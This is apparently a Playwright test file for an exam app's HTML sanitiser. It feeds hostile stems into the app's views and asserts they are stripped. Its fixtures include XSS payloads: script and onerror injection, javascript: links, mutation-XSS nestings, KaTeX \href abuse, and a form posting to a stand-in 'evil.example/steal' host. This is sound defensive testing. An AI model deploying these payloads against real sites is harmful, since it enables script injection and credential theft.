import { readdirSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import { fileURLToPath } from 'node:url'
import type { Page } from '@playwright/test'
import { TEX_SAMPLES } from '../../src/utils/format/fixtures/texSamples'
import { activePage, expect, test, lookAt } from './harness'

const DEMO = 'dev/richHtml'
const SIMULATION = 'prepareExam/appraisal/simulationTest/index'
const TOKEN = { User_token: 'stub-token-pupil-1001', User_data: { yid: '1001', nickname: '小云同学' } }
/** The elements that show sanitised HTML. */
const VIEWS = '.qm-katex, .qm-tex, .qm-rich-text, .qm-rich-question'

/** Every text of the stand-in's fixtures that carries markup or formulas: what real stems and rich texts look like. */
function fixtureRichTexts(): string[] {
  const found = new Set<string>()
  const visit = (v: unknown): void => {
    if (typeof v === 'string') {
      // A pay provider's order form goes to the form submitter, never on screen.
      if (/<[a-z][^>]*>|\$\$/i.test(v) && !/^<form\b/i.test(v)) found.add(v)
    } else if (v && typeof v === 'object') Object.values(v).forEach(visit)
  }
  const root = fileURLToPath(new URL('../../stub/fixtures', import.meta.url))
  for (const file of readdirSync(root, { recursive: true }) as string[]) {
    if (file.endsWith('.json')) visit(JSON.parse(readFileSync(join(root, file), 'utf8')))
  }
  return [...found]
}

/** A hostile text per row, and what must hold of every view it went through. */
const HOSTILE: readonly { name: string; html: string; links?: string[] }[] = [
  {
    name: 'a formula span moved and sized within bounds',
    // First, so that what it lifts over lies on the screen.
    html: '<p>上</p><span class="katex"><span class="vlist"><span style="display:block;top:-320px;height:1200px;width:1200px;background:rgba(255,0,0,.4)">x</span></span></span><p>下</p>',
  },
  { name: 'a style sheet turning every page', html: '<p>题干一</p><style>.qm-page{transform:rotate(180deg)}</style><p>续</p>' },
  {
    name: 'a fixed full-screen layer',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.3)">遮罩</div><p>题干二</p>',
  },
  { name: 'an inset layer', html: '<div style="position:absolute;inset:0;z-index:10">层</div><p>题干三</p>' },
  { name: "a kit's overlay class", html: '<div class="van-overlay">蒙层</div><div class="qm-page qm-page__bar">条</div>' },
  {
    name: 'transforms and pulls',
    html: '<p style="transform:scale(5);translate:100px 100px;rotate:90deg;zoom:4;margin-top:-2000px;margin-left:-50em">拉走</p>',
  },
  {
    name: 'a formula span stretched over the page',
    html: '<span class="katex"><span class="vlist"><span style="top:-60em;height:70em;width:70em;background:red">x</span></span></span>',
  },
  {
    name: 'links away from the app',
    html: '<p>请看<a href="https://example.com/x" target="_top">这里</a>、<a href="javascript:window.__pwned=1">那里</a>与<a href="//evil.example/">别处</a></p>',
    links: ['https://example.com/x'],
  },
  {
    name: 'a form with inputs',
    html: '<form action="https://evil.example/steal"><input name="pwd" value="x"><button formaction="javascript:window.__pwned=2">提交</button><textarea>t</textarea><select><option>s</option></select></form>',
  },
  {
    name: 'frames, objects and scripts',
    html: '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf"><script>window.__pwned=3</script><img src="x.png" onerror="window.__pwned=4"><svg><script>window.__pwned=5</script><foreignObject><div style="position:fixed;inset:0">x</div></foreignObject></svg>',
  },
  { name: 'base, meta and link', html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>题干</p>' },
  {
    name: 'picture addresses',
    html: '<img src="javascript:window.__pwned=6"><img src="data:image/svg+xml,%3Csvg%20onload%3Dalert(1)%3E"><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==">',
  },
  {
    name: 'formulas asking for links and styles',
    html: '$$\\href{javascript:window.__pwned=7}{x}$$ $$\\htmlStyle{position:fixed;inset:0}{y}$$ $$\\url{https://evil.example/}$$ $$\\includegraphics{https://evil.example/p.png}$$',
  },
]

async function openDemo(page: Page, app: { open(route?: string, storage?: Record<string, unknown>): Promise<void> }, texts: string[]) {
  await app.open(DEMO, { dev_html: texts })
  const top = activePage(page)
  await expect(top.locator('[data-case]')).toHaveCount(texts.length)
  // The formula view of each case has typeset: everything is on the page.
  await expect(top.locator('[data-dev="tex"] .qm-tex')).toHaveCount(texts.length)
  return top
}

test.describe('server HTML in the views of the app', () => {
  test('the stems and rich texts of the stand-in and KaTeX output of every kind come through whole', async ({ page, app }) => {
    const texts = [...fixtureRichTexts(), `<p>${TEX_SAMPLES.map((t) => `$$${t}$$`).join('，')}</p>`]
    expect(texts.length).toBeGreaterThan(100)
    const top = await openDemo(page, app, texts)
    const lost = await top.evaluate((root) => {
      const normal = (html: string) => {
        const t = document.createElement('template')
        t.innerHTML = html
        // An integral's 0.0006 em lift by position is the one thing dropped.
        return t.innerHTML.replace(/position:relative;/g, '')
      }
      const text = (c: Element, name: string) => normal(c.querySelector(`[data-dev="${name}"]`)!.textContent ?? '')
      return Array.from(root.querySelectorAll('[data-case]')).flatMap((c) => {
        const views = {
          stem: [c.querySelector('[data-dev="display"] .qm-question .qm-katex')!.innerHTML, text(c, 'typeset')],
          rich: [c.querySelector('[data-dev="rich"] .qm-rich-text')!.innerHTML, text(c, 'given')],
        }
        return Object.entries(views).flatMap(([view, [shown, given]]) => (shown === given ? [] : [{ view, shown, given }]))
      })
    })
    expect(lost.slice(0, 3)).toEqual([])
  })

  test('a text whose formulas are made safe apart is what the sanitiser keeps of it whole, wherever its formulas stand', async ({ page, app }) => {
    const placements = [
      '<p><img alt="$$x$$" src="a.png">$$y$$</p>',
      '<svg><text>$$x$$</text></svg><math><mtext>$$y$$</mtext></math>',
      '<table><tr>$$x$$<td>$$y$$</td></tr></table>',
      '<textarea>$$x$$</textarea><style>$$y$$</style><title>$$z$$</title><noscript>$$w$$</noscript>',
      '<b>a<p>$$x$$</b>c</p><p>$$y$$',
      '<span data-qm-slot="q00-0"></span>$$x$$<span data-qm-slot="0"></span>',
      '$$\\kern-1000em x$$ $$\\raisebox{-60em}{y}$$ $$\\htmlStyle{position:fixed}{z}$$',
      '$$x<y$$ $$a &lt; b$$ $$c$$ $$d',
      '<p><p>$$x$$</b></p><i>$$y$$',
      '<br/>a < b $$x$$</br>&copy;$$y$$&#0;',
      '甲 $$\\kern-1000em x$$ 乙',
      // Blanks the parser takes into a tag's name: elements of no known name.
      '<p\u00a0>甲</p\u00a0>$$x$$<b\u3000>乙</b\u3000><span\ufeff>$$y$$</span\ufeff><br\v>',
      '<p\t>甲</p\n><br\f/><i\r>$$x$$</i>',
      // Error texts the sanitiser cuts short: a title that could close a tag or a comment, blanks at its end.
      '$$\\frac{/>$$ $$\\frac{-->$$ $$\\frac{]>$$ $$\\frac{</style$$ $$\\frac{</title>$$ $$\\frac{ $$ $$\\frac{&quot;\'<>&amp;$$',
      '<p>$$\\color{red;position:fixed}{x}$$ $$\\rule{1000em}{1000em}$$ $$\\rule[-100em]{1em}{1em}$$ $$\\lower1000em{x}$$ $$\\above 100em$$</p>',
      '<i>$$\\href{https://example.com}{x}$$ $$\\htmlClass{van-overlay}{x}$$ $$\\htmlId{a}{x}$$ $$\\htmlData{a=b}{x}$$ $$\\verb|<img src=x onerror=alert(1)>|$$</i>',
      '<select><option>$$x$$</option></select><template>$$y$$</template><noembed>$$z$$</noembed><iframe>$$w$$</iframe><xmp>$$v$$</xmp>',
      '$$y$$<plaintext>$$x$$',
      '<noscript><p title="</noscript>$$x$$">$$y$$</p></noscript>',
      '<svg><foreignObject><div>$$x$$</div></foreignObject><desc>$$y$$</desc></svg><svg><p>$$z$$</p></svg><math><annotation-xml encoding="text/html"><div>$$w$$</div></annotation-xml></math>',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>$$x$$',
      '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">$$x$$',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>$$x$$',
      '<table><caption>$$x$$</caption><colgroup>$$y$$</colgroup>$$z$$<tbody>$$w$$</tbody></table>',
      '<b><b><b><b>$$x$$</b></b></b></b><a href="https://example.com/">$$y$$<a href="https://example.com/b">$$z$$</a></a>',
      '<p title=$$x$$>a</p><p title=\'$$y$$\'>b</p><p $$z$$>c</p><$$v$$></$$w$$>',
      '<p style="color:red">$$x$$</p><span data-qm-slot="$$y$$"></span><span data-qm-slot></span>',
      '&lt;p&gt;$$x$$&amp;lt;$$y$$&amp$$z$$amp;<p>a&nbsp$$w$$</p>',
      '<!--> $$x$$ <![CDATA[ $$y$$ ]]><?xml $$z$$ ?>',
    ]
    const texts = [...fixtureRichTexts(), `<p>${TEX_SAMPLES.map((t) => `$$${t}$$`).join('，')}</p>`, ...HOSTILE.map((h) => h.html), ...placements]
    await app.open(DEMO, { dev_html: [] })
    const differing = await page.evaluate(async (texts) => {
      const h = { ...(await window.__quillet!.helpers()), ...(await window.__quillet!.typesetting()) }
      const normal = (html: string) => {
        const t = document.createElement('template')
        t.innerHTML = html
        return t.innerHTML
      }
      return texts.flatMap((text) => {
        const apart = normal(h.typesetSafeRichText(text))
        // The sanitiser's own pass, not its kept results: a text made safe apart is noted there as sanitised.
        const whole = normal(h.sanitizer().sanitize(h.typesetRichText(text)))
        return apart === whole ? [] : [{ text, apart, whole }]
      })
    }, texts)
    expect(differing.slice(0, 3)).toEqual([])

    // The sanitiser walks the server's text alone, not KaTeX's markup; plain text and emphasis not even that.
    const walked = await page.evaluate(async () => {
      const h = { ...(await window.__quillet!.helpers()), ...(await window.__quillet!.typesetting()) }
      const purify = h.sanitizer()
      const original = purify.sanitize
      const given: unknown[] = []
      purify.sanitize = ((html: string) => (given.push(html), original.call(purify, html))) as typeof original
      try {
        h.typesetSafeRichText('<p>新题：$$\\frac{7}{9}+x_{12}$$ 与 <b>$$\\sqrt{13}$$</b></p>')
        h.typesetSafeRichText('<p style="color:red">新题：$$\\frac{7}{9}+x_{12}$$ 与 $$\\sqrt{13}$$</p>')
      } finally {
        purify.sanitize = original
      }
      return given
    })
    expect(walked).toEqual([expect.stringMatching(/^<p style="color:red">新题：<span data-qm-slot="q\w+-0"><\/span> 与 <span data-qm-slot="q\w+-1"><\/span><\/p>$/)])
  })

  test('hostile stems lose styles, layers, forms, frames, scripts and addresses in the stem, option, rich-text and formula views', async ({ page, app }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const top = await openDemo(page, app, HOSTILE.map((h) => h.html))
    await lookAt(page, 'hostile', { fullPage: true })

    const report = await top.evaluate(
      (root, { views }) => {
        const FORBIDDEN = 'style, script, form, input, button, textarea, select, option, iframe, object, embed, link, meta, base, foreignObject'
        return Array.from(root.querySelectorAll('[data-case]')).map((c) => {
          const hosts = Array.from(c.querySelectorAll(views))
          const inside = hosts.flatMap((h) => Array.from(h.querySelectorAll('*')))
          const computed = inside.map((e) => getComputedStyle(e))
          return {
            hosts: hosts.length,
            forbidden: inside.filter((e) => e.matches(FORBIDDEN)).map((e) => e.nodeName),
            attributes: inside.flatMap((e) => e.getAttributeNames().filter((n) => /^(on|href$|xlink:href$|action$|formaction$|target$|srcdoc$|src$)/.test(n) && !(n === 'src' && e.nodeName === 'IMG'))),
            styles: inside.map((e) => e.getAttribute('style') ?? '').filter((s) => /position|transform|translate|rotate|zoom|z-index|inset|vw|vh|url\(|margin[^;]*-\d{3}/.test(s)),
            layers: computed.filter((s) => ['fixed', 'sticky'].includes(s.position) || s.transform !== 'none' || s.zIndex !== 'auto').length,
            pictures: inside.filter((e) => e.nodeName === 'IMG').map((e) => e.getAttribute('src') ?? ''),
            links: inside.filter((e) => e.matches('a[data-link]')).map((e) => e.getAttribute('data-link')),
          }
        })
      },
      { views: VIEWS },
    )
    HOSTILE.forEach((row, i) => {
      const r = report[i]
      expect(r.hosts, row.name).toBe(6)
      expect(r, row.name).toMatchObject({ forbidden: [], attributes: [], styles: [], layers: 0 })
      for (const src of r.pictures) expect(src, row.name).toMatch(/^(|https?:.*|data:image\/png;.*|[\w/.-]+)$/)
      // The stem, the option row, the rich text and the rich-text question each keep the one sound link.
      expect(r.links, row.name).toEqual((row.links ?? []).flatMap((l) => [l, l, l, l]))
    })
    expect(report[HOSTILE.findIndex((h) => h.name === 'picture addresses')].pictures.filter(Boolean)).toEqual(Array(4).fill(expect.stringMatching(/^data:image\/png;base64,/)))
    // Texts cleaned when loaded are cleaned again when shown: a second pass changes nothing, links included.
    const unstable = await page.evaluate(async (texts) => {
      const h = await window.__quillet!.helpers()
      return texts.filter((t) => h.sanitizeHtml(h.sanitizeHtml(t)) !== h.sanitizeHtml(t))
    }, HOSTILE.map((h) => h.html))
    expect(unstable).toEqual([])

    // No page turned, nothing ran, and every point of the screen belongs to the case it lies in.
    await expect(top).toHaveCSS('transform', 'none')
    expect(await page.evaluate(() => (window as Window & { __pwned?: number }).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    const stray = await page.evaluate(
      ({ views }) => {
        const out: string[] = []
        for (let y = 5; y < innerHeight; y += 20) {
          for (let x = 5; x < innerWidth; x += 20) {
            const hit = document.elementFromPoint(x, y)
            const host = hit?.closest(views)
            if (!host) continue
            const box = host.closest('[data-case]')!.getBoundingClientRect()
            if (y < box.top || y > box.bottom) out.push(`${x},${y}`)
          }
        }
        return out
      },
      { views: VIEWS },
    )
    expect(stray).toEqual([])
  })

  test('a tapped link in rich text opens on the content page and the app stays', async ({ page, app, stub }) => {
    const top = await openDemo(page, app, [HOSTILE.find((h) => h.name === 'links away from the app')!.html])
    await page.evaluate(() => ((window as Window & { __same?: boolean }).__same = true))
    await top.locator('[data-dev="rich"] a', { hasText: '那里' }).click()
    await top.locator('[data-dev="rich"] a', { hasText: '别处' }).click()
    expect(await app.stack()).toEqual([expect.any(String), DEMO])
    await top.locator('[data-dev="display"] a', { hasText: '这里' }).first().click()
    await expect(activePage(page)).toHaveAttribute('data-route', 'advertisement/index')
    expect(await app.stack()).toEqual([expect.any(String), DEMO, 'advertisement/index'])
    const options = await page.evaluate(() => window.__quillet!.router.getCurrentPages().at(-1)?.options)
    expect(options).toMatchObject({ linkType: '2', url: encodeURIComponent('https://example.com/x') })
    expect(page.url().startsWith(`${stub.url}/#/advertisement/index`)).toBe(true)
    expect(await page.evaluate(() => (window as Window & { __same?: boolean }).__same)).toBe(true)
  })

  test('a timed test whose stems carry a page-turning sheet, a full-screen layer and a link stays upright, tappable and in the app', async ({ page, app, stub }) => {
    const fixture = JSON.parse(readFileSync(fileURLToPath(new URL('../../stub/fixtures/old/hw/test/paper/query.GET.json', import.meta.url)), 'utf8'))
    const paper = fixture.$cases.find((c: { $when: { query: { paperId: string } } }) => c.$when.query.paperId === '2901').$body
    for (const q of paper.data.contents as { questionContent: string }[]) {
      q.questionContent =
        '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.2)">层</div>' +
        `${q.questionContent}<style>.qm-page{transform:rotate(180deg)}</style><p><a href="https://example.com/x" target="_top">参考链接</a></p>`
    }
    await stub.rule({ path: '/hw/test/paper/query?paperId=2901', body: paper, times: 0 })
    await app.open(`${SIMULATION}?id=2901&pathPlanId=7001&type=47`, TOKEN)
    await page.evaluate(() => ((window as Window & { __same?: boolean }).__same = true))
    const top = activePage(page)
    await top.getByRole('button', { name: '开始答题' }).click()
    await expect(top.locator('[data-test="question-number"]')).toContainText(/第\s*3\s*题/)
    await lookAt(page, 'hostile-stem')

    await expect(top).toHaveCSS('transform', 'none')
    await expect(page.locator('.qm-katex style')).toHaveCount(0)
    // The layer stays in the text: the centre of the screen and the bar below are the page's own.
    const hits = await page.evaluate(() => [document.elementFromPoint(187, 600), document.elementFromPoint(300, 785)].map((e) => !!e?.closest('.qm-katex')))
    expect(hits).toEqual([false, false])
    await top.getByRole('button', { name: '下一题' }).click()
    await expect(top.locator('[data-test="question-number"]')).toContainText(/第\s*4\s*题/)

    await top.locator('.qm-katex a', { hasText: '参考链接' }).click()
    await expect(activePage(page)).toHaveAttribute('data-route', 'advertisement/index')
    expect(page.url().startsWith(`${stub.url}/#/advertisement/index`)).toBe(true)
    await page.goBack()
    await expect(activePage(page)).toHaveAttribute('data-route', SIMULATION)
    await expect(activePage(page).locator('[data-test="question-number"]')).toContainText(/第\s*4\s*题/)
    expect(await page.evaluate(() => (window as Window & { __same?: boolean }).__same)).toBe(true)
  })
})
